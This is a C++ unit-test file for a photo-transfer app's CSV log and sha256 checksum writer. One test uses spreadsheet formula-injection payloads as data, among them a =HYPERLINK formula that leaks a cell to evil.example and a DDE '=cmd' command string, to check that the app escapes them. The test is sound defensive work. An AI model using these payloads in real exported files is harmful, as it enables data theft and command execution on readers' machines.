#include "app/services/destination/destination.h"
#include "app/services/log_service.h"
#include "app/services/manifest_service.h"

#include "support/async_test.h"
#include "support/small_file_system.h"

#include <QCryptographicHash>
#include <QDir>
#include <QFile>
#include <QProcess>
#include <QTemporaryDir>
#include <QThreadPool>

#include <gtest/gtest.h>

using namespace Qt::StringLiterals;
using namespace std::chrono;
using tarvane::app::Destination;
using tarvane::app::FileSystemError;
using tarvane::app::LocalTimestamp;
using tarvane::app::LogEntry;
using tarvane::app::LogOutcome;
using tarvane::app::LogService;
using tarvane::app::ManifestService;
using tarvane::test::await;

namespace {

// 2024-03-05 09:07:02.250 local time.
const LocalTimestamp kRunStart = local_days{year{2024} / 3 / 5} + hours{9} + minutes{7} + seconds{2} + milliseconds{250};
// The header is written without quotes, while the fields of the lines below it are quoted. Both
// end in CRLF.
const QByteArray kHeader = "time,source,target,renamed_from,outcome,detail\r\n";

// Opened without the Text flag, so the CRLF line ends are compared as they are stored. A file that
// cannot be opened reads as empty, which no expectation here accepts, since each wants at least
// the header or a checksum line.
QByteArray readFile(const QString &path)
{
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

// The entry's time lies 125 microseconds after the run's start, so a line shows 02.250125 while
// the file name still says 090702.
LogEntry entry(QString source, std::optional<QString> target, std::optional<QString> renamedFrom, LogOutcome outcome, QString detail)
{
    return LogEntry({.time = kRunStart + microseconds{125},
                     .source = std::move(source),
                     .target = std::move(target),
                     .renamedFrom = std::move(renamedFrom),
                     .outcome = outcome,
                     .detail = std::move(detail)});
}

// m_root is declared before m_destination and so outlives it: the folder is removed only after the
// destination is gone.
class LogServiceTest : public ::testing::Test
{
protected:
    void SetUp() override
    {
        // Pictures/Phone is not made beforehand; the temporary folder starts out empty.
        m_destination = await(Destination::open(destination(), u"0000abcd"_s, QThreadPool::globalInstance()));
        ASSERT_TRUE(m_destination);
    }
    void TearDown() override { await(m_destination->close()); }

    QString destination() const { return m_root.filePath(u"Pictures/Phone"_s); }
    // The suffix goes between the time and the extension: "-2" gives
    // transfer-log-20240305-090702-2.csv.
    QString logPath(const QString &suffix = {}) const { return destination() + u"/transfer-log-20240305-090702"_s + suffix + u".csv"_s; }

    QTemporaryDir m_root;
    std::unique_ptr<Destination> m_destination;
};

// The header is on disk as soon as the log is created; the lines appended after it are not, until
// flush.
TEST_F(LogServiceTest, startsWithTheHeaderAndWritesQuotedCsvLinesWhenFlushed)
{
    const std::unique_ptr<LogService> log = await(LogService::create(*m_destination, kRunStart));
    EXPECT_EQ(log->path(), logPath());
    EXPECT_EQ(readFile(logPath()), kHeader);
    log->append(entry(u"IMG_0001.HEIC"_s, u"/p/2024/IMG_0001_1.HEIC"_s, u"IMG_0001.HEIC"_s, LogOutcome::renamed,
                      u"deleted from device"_s));
    // The name holds both a comma and quotes: the comma needs the field quoted, and each inner
    // quote is doubled. The target and the old name are absent and become empty quoted fields, so
    // the line keeps its six columns.
    log->append(entry(u"say \"cheese\", ok.jpg"_s, std::nullopt, std::nullopt, LogOutcome::failed, u"copy failed: device not connected"_s));
    EXPECT_EQ(readFile(logPath()), kHeader) << "kept until flushed";
    await(log->flush(true));
    EXPECT_EQ(readFile(logPath()), kHeader
                                       + "\"2024-03-05T09:07:02.250125\",\"IMG_0001.HEIC\",\"/p/2024/IMG_0001_1.HEIC\",\"IMG_0001.HEIC\","
                                         "\"renamed\",\"deleted from device\"\r\n"
                                         "\"2024-03-05T09:07:02.250125\",\"say \"\"cheese\"\", ok.jpg\",\"\",\"\",\"failed\","
                                         "\"copy failed: device not connected\"\r\n");
}

// The records of a CSV file as RFC 4180 reads it: fields split by commas, records by CR LF, a quoted field may hold
// either and doubles its quotes. None when the text is not such a file.
std::optional<std::vector<QStringList>> csvRecords(const QString &text)
{
    std::vector<QStringList> records;
    QStringList record;
    QString field;
    qsizetype at = 0;
    const auto endOfRecord = [&] { return text.mid(at, 2) == u"\r\n"_s; };
    while (at < text.size()) {
        if (text[at] == u'"') {
            for (++at;; ++at) {
                if (at >= text.size())
                    return std::nullopt;
                if (text[at] == u'"' && text.mid(at, 2) == u"\"\""_s) {
                    field += u'"';
                    ++at;
                } else if (text[at] == u'"') {
                    ++at;
                    break;
                } else {
                    field += text[at];
                }
            }
        } else {
            while (at < text.size() && text[at] != u',' && !endOfRecord()) {
                if (text[at] == u'"' || text[at] == u'\r' || text[at] == u'\n')
                    return std::nullopt;
                field += text[at++];
            }
        }
        record += std::exchange(field, QString());
        if (endOfRecord()) {
            records.push_back(std::exchange(record, QStringList()));
            at += 2;
        } else if (at < text.size() && text[at] == u',') {
            ++at;
        } else {
            return std::nullopt;
        }
    }
    return record.isEmpty() ? std::optional(records) : std::nullopt;
}

// Names come from the phone, and a spreadsheet runs a field that starts like a formula: each such field is written
// with a leading apostrophe, whatever column it is in, while every other field reads back as it was. The checksum
// list keeps the names as they are, for `sha256sum -c`.
TEST_F(LogServiceTest, fieldsThatASpreadsheetWouldRunStartWithAnApostrophe)
{
    const QString hyperlink = u"=HYPERLINK(\"http://evil.example/?leak=\"&C3;\"Open your photos\")"_s;
    const struct Case {
        const char16_t *source;
        const char16_t *target;
        const char16_t *renamedFrom;
        LogOutcome outcome;
        const char16_t *detail;
    } cases[] = {
        {u"=1+1.JPG", u"/p/2024/=1+1.JPG", nullptr, LogOutcome::copiedOnly, u"kept on device (copy-only mode)"},
        {u"+1.JPG", u"/p/2024/+1_1.JPG", u"+1.JPG", LogOutcome::renamed, u"deleted from device"},
        {u"-2.JPG", nullptr, nullptr, LogOutcome::failed, u"-1 bytes read"},
        {u"@SUM(A1:A9).MOV", u"/p/2024/@SUM(A1:A9).MOV", nullptr, LogOutcome::alreadyPresent, u"deleted from device"},
        {u"\tIMG_0003.JPG", nullptr, nullptr, LogOutcome::failed, u"\rcopy failed: device gone"},
        {u"/Internal Storage/DCIM/=cmd|' /C calc'!A0", nullptr, nullptr, LogOutcome::note, u"=not a photo or video"},
        {u"IMG_0001.JPG", u"/p/2024/IMG_0001.JPG", nullptr, LogOutcome::moved, u"deleted from device"},
        {u"a=b+c-d@e.JPG", u"/p/2024/a=b+c-d@e.JPG", nullptr, LogOutcome::copiedOnly, u"2024-03-05"},
        {u"'quoted'.JPG", nullptr, nullptr, LogOutcome::failed, u"size mismatch: expected 1048576 bytes, got 524288"},
    };
    const std::unique_ptr<LogService> log = await(LogService::create(*m_destination, kRunStart));
    // The phone's own name heads a note row.
    log->append(entry(hyperlink, std::nullopt, std::nullopt, LogOutcome::note, u"read through the simulated library"_s));
    std::vector<QStringList> written{{hyperlink, {}, {}, u"note"_s, u"read through the simulated library"_s}};
    for (const Case &c : cases) {
        const auto text = [](const char16_t *value) { return value ? std::optional(QString::fromUtf16(value)) : std::nullopt; };
        log->append(entry(*text(c.source), text(c.target), text(c.renamedFrom), c.outcome, *text(c.detail)));
        written.push_back({*text(c.source), text(c.target).value_or(QString()), text(c.renamedFrom).value_or(QString()),
                           c.outcome.name(), *text(c.detail)});
    }
    await(log->flush(true));

    const std::optional<std::vector<QStringList>> records = csvRecords(QString::fromUtf8(readFile(logPath())));
    ASSERT_TRUE(records) << readFile(logPath()).toStdString();
    ASSERT_EQ(records->size(), written.size() + 1);
    EXPECT_EQ(records->front(), QStringList({u"time"_s, u"source"_s, u"target"_s, u"renamed_from"_s, u"outcome"_s, u"detail"_s}));
    for (std::size_t row = 0; row < written.size(); ++row) {
        const QStringList &read = (*records)[row + 1];
        ASSERT_EQ(read.size(), 6) << "row " << row;
        EXPECT_EQ(read[0], u"2024-03-05T09:07:02.250125"_s) << "a date stays as it is";
        for (qsizetype column = 1; column < 6; ++column) {
            const QString &was = written[row][column - 1];
            const bool runnable = !was.isEmpty() && u"=+-@\t\r"_s.contains(was.front());
            EXPECT_EQ(read[column], runnable ? u'\'' + was : was) << "row " << row << ", column " << column;
        }
    }

    // The list names the file as it is on disk.
    const QString name = u"=1+1.JPG"_s;
    QDir().mkpath(destination() + u"/2024"_s);
    QFile placed(destination() + u"/2024/"_s + name);
    ASSERT_TRUE(placed.open(QIODevice::WriteOnly));
    placed.write("one plus one");
    placed.close();
    ManifestService list(*m_destination, log->path());
    list.append(u"2024/"_s + name, QString::fromLatin1(QCryptographicHash::hash("one plus one", QCryptographicHash::Sha256).toHex()));
    await(list.flush(true));
    EXPECT_TRUE(readFile(*list.path()).endsWith("  2024/=1+1.JPG\n"));
    QProcess check;
    check.setWorkingDirectory(destination());
    check.start(u"sha256sum"_s, {u"-c"_s, u"--strict"_s, *list.path()});
    ASSERT_TRUE(check.waitForFinished(20000));
    EXPECT_EQ(check.exitCode(), 0) << check.readAllStandardOutput().toStdString() << check.readAllStandardError().toStdString();
}

// Every run has a log and a checksum list of its own, however many start in one second; a checksum list left
// without its log keeps its name too.
TEST_F(LogServiceTest, runsInOneSecondEachGetTheirOwnLog)
{
    const std::unique_ptr<LogService> first = await(LogService::create(*m_destination, kRunStart));
    const std::unique_ptr<LogService> second = await(LogService::create(*m_destination, kRunStart));
    // Takes number 3 with a checksum list alone; there is no log of that number. The third run
    // must skip to 4, because taking 3 would pair its log with a list from another run.
    QFile orphan(destination() + u"/transfer-log-20240305-090702-3.sha256"_s);
    ASSERT_TRUE(orphan.open(QIODevice::WriteOnly));
    orphan.close();
    const std::unique_ptr<LogService> third = await(LogService::create(*m_destination, kRunStart));
    EXPECT_EQ(first->path(), logPath());
    EXPECT_EQ(second->path(), logPath(u"-2"_s));
    EXPECT_EQ(third->path(), logPath(u"-4"_s));
    for (const QString &path : {logPath(), logPath(u"-2"_s), logPath(u"-4"_s)})
        EXPECT_EQ(readFile(path), kHeader) << path.toStdString();

    // The list belongs to the second run, so its name is that log's name with .sha256 in place of
    // .csv.
    ManifestService list(*m_destination, second->path());
    EXPECT_FALSE(list.path()) << "no list until it has a line";
    // Flushing an empty list must not create a file.
    await(list.flush(true));
    EXPECT_FALSE(QFile::exists(destination() + u"/transfer-log-20240305-090702-2.sha256"_s));
    // The name has a space, which stays as it is, and a backslash, which has to be escaped.
    list.append(u"2024/a b\\c.jpg"_s, QString(64, u'a'));
    await(list.flush(true));
    EXPECT_EQ(list.path(), destination() + u"/transfer-log-20240305-090702-2.sha256"_s);
    // As in sha256sum's format, a line with an escaped name starts with a backslash before the
    // hash, and the backslash in the name is doubled.
    EXPECT_EQ(readFile(*list.path()), QByteArray("\\") + QByteArray(64, 'a') + "  2024/a b\\\\c.jpg\n");
}

// A run may not go on unrecorded: the caller learns that the lines are not on disk, and the file keeps its whole
// lines only.
TEST(LogServiceFullDiskTest, linesThatCannotBeWrittenFailAndLeaveNoHalfLine)
{
    QTemporaryDir root;
    // Declared after root, so it is destroyed first, while the folder it sits in still exists.
    // Where such a file system cannot be mounted, the test is skipped.
    const tarvane::test::SmallFileSystem disk(root.filePath(u"small"_s), u"256k"_s);
    if (!disk.mounted())
        GTEST_SKIP() << disk.failure().toStdString();
    std::unique_ptr<Destination> destination = await(Destination::open(root.filePath(u"small"_s), u"0000abcd"_s, QThreadPool::globalInstance()));
    ASSERT_TRUE(destination);
    // Created before the disk is filled, so that the header still finds room.
    const std::unique_ptr<LogService> log = await(LogService::create(*destination, kRunStart));
    QFile filler(root.filePath(u"small/filler"_s));
    ASSERT_TRUE(filler.open(QIODevice::WriteOnly));
    // Ends at the first write that does not take all 4096 bytes.
    while (filler.write(QByteArray(4096, 'f')) == 4096) {
    }
    filler.close();

    // At 6000 characters the line is longer than the block the filler could no longer place.
    log->append(entry(QString(6000, u'x'), std::nullopt, std::nullopt, LogOutcome::failed, u"does not fit"_s));
    try {
        await(log->flush(true));
        // Reached only if flush did not throw. The try block is there because the error's own
        // fields are checked below.
        ADD_FAILURE() << "the line was written";
    } catch (const FileSystemError &error) {
        EXPECT_TRUE(error.isNoSpace());
        EXPECT_EQ(error.path(), log->path());
    }
    // Whatever part of the line reached the disk before the failure must be gone again.
    EXPECT_EQ(readFile(log->path()), kHeader);
    await(destination->close());
}

// The time is cut to the second, not rounded: 23:59:59.999 on 31 December stays 20241231-235959
// instead of moving into the next year. The optional second argument is the run's number within
// that second, and 2 adds "-2".
TEST(LogFileName, isTheLocalDateAndTimeToTheSecond)
{
    EXPECT_EQ(LogService::fileNameFor(local_days{year{2024} / 12 / 31} + hours{23} + minutes{59} + seconds{59} + milliseconds{999}),
              u"transfer-log-20241231-235959.csv"_s);
    EXPECT_EQ(LogService::fileNameFor(local_days{year{2025} / 1 / 2} + hours{0} + minutes{3} + seconds{4}),
              u"transfer-log-20250102-000304.csv"_s);
    EXPECT_EQ(LogService::fileNameFor(local_days{year{2025} / 1 / 2} + hours{0} + minutes{3} + seconds{4}, 2),
              u"transfer-log-20250102-000304-2.csv"_s);
}

} // namespace
